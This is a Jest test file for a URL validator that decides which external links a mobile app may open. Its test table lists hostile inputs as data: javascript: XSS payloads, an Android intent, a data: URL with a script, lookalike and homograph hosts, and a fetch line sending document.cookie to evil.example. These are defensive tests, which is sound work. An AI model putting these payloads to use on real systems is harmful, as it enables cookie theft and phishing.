import { outsideLink, type LinkKind } from './outside_links';

let lines: string[];
beforeEach(() => {
  lines = [];
  jest.spyOn(console, 'log').mockImplementation((line: string) => void lines.push(line));
});
afterEach(() => jest.restoreAllMocks());

describe('the addresses the app opens', () => {
  // `package` allows plain http to the machine itself: these tests run against the local fixture.
  it.each<[string, string, LinkKind, string | null]>([
    ['a web page', 'https://velmorapro.com/how-to-play', 'web', 'https://velmorapro.com/how-to-play'],
    ['plain http where a web page may be', 'http://velmorapro.com/how', 'web', 'http://velmorapro.com/how'],
    ['plain http for the admin site', 'http://admin.velmorapro.com', 'secure', null],
    ['a Telegram link for the support chat', 'tg://resolve?domain=velmora_bd', 'telegram', 'tg://resolve?domain=velmora_bd'],
    ['a Telegram link where only web pages open', 'tg://resolve?domain=velmora_bd', 'web', null],
    ['blanks around it', '  https://t.me/x  ', 'telegram', 'https://t.me/x'],
    ['an upper-case scheme, handed on in lower case', 'HTTPS://t.me/velmora_bd', 'telegram', 'https://t.me/velmora_bd'],
    ['an upper-case scheme the app never opens', 'JAVASCRIPT:alert(1)', 'telegram', null],
    ['javascript', 'javascript:alert(document.cookie)', 'telegram', null],
    ['javascript dressed as an address', 'javascript://t.me/%0Aalert(1)', 'telegram', null],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'telegram', null],
    ['a file', 'file:///data/data/com.orvane.velmorapro/shared_prefs/x.xml', 'web', null],
    ['a phone call', 'tel:+8801711000000', 'telegram', null],
    ['a text message', 'sms:+8801711000000?body=hi', 'telegram', null],
    ['a data page', 'data:text/html,<script>alert(1)</script>', 'web', null],
    ['user info before a lookalike host', 'https://t.me@evil.example/velmora_bd', 'telegram', null],
    ['a user and password', 'https://admin:hunter2@admin.velmorapro.com/', 'secure', null],
    ['a lookalike host of plain letters (only the package is held to one host)', 'https://velmorapro.com.evil.example/how', 'web', 'https://velmorapro.com.evil.example/how'],
    ['a lookalike host in another script', 'https://vеlmorapro.com/how', 'web', null],
    ['that lookalike spelt in ASCII', 'https://xn--vlmorapro-g0h.com/how', 'web', null],
    ['a label of it spelt in ASCII', 'https://dl.XN--80AK6AA92E.com/VelmoraPro.apk', 'package', null],
    ['a backslash that browsers read as a slash', 'https://evil.example\\@velmorapro.com/', 'web', null],
    ['a trailing dot', 'https://velmorapro.com./how', 'web', 'https://velmorapro.com./how'],
    ['an empty label', 'https://velmorapro..com/how', 'web', null],
    ['a port', 'https://velmorapro.com:8443/how', 'web', 'https://velmorapro.com:8443/how'],
    ['a port past the last', 'https://velmorapro.com:70000/how', 'web', null],
    ['no host', 'https:///how', 'web', null],
    ['no slashes', 'https:t.me/x', 'telegram', null],
    ['a bare name', 'velmora_support', 'telegram', null],
    ['a package over https', 'https://dl.velmorapro.com/VelmoraPro.apk', 'package', 'https://dl.velmorapro.com/VelmoraPro.apk'],
    ['a package over plain http off the machine', 'http://dl.velmorapro.com/VelmoraPro.apk', 'package', null],
    ['a package from the machine itself in development', 'http://127.0.0.1:8787/downloads/VelmoraPro.apk', 'package', 'http://127.0.0.1:8787/downloads/VelmoraPro.apk'],
    ['a package by ftp', 'ftp://dl.velmorapro.com/VelmoraPro.apk', 'package', null],
    ['a package from a file', 'file:///sdcard/Download/VelmoraPro.apk', 'package', null],
  ])('%s', (_case, text, kind, expected) => {
    expect(outsideLink(text, kind)).toBe(expected);
    expect(lines).toHaveLength(expected === null ? 1 : 0);
  });

  it('logs a refusal by scheme and host only, and nothing for a missing address', () => {
    outsideLink('https://user:secret@pay.example/?token=abc', 'web');
    outsideLink('javascript:fetch("https://evil.example/?c="+document.cookie)', 'web');
    outsideLink('', 'web');
    outsideLink(null, 'web');
    expect(lines).toEqual([
      'links: not opened (a user in the address): https://pay.example',
      'links: not opened (not an address with a host): javascript:',
    ]);
  });
});
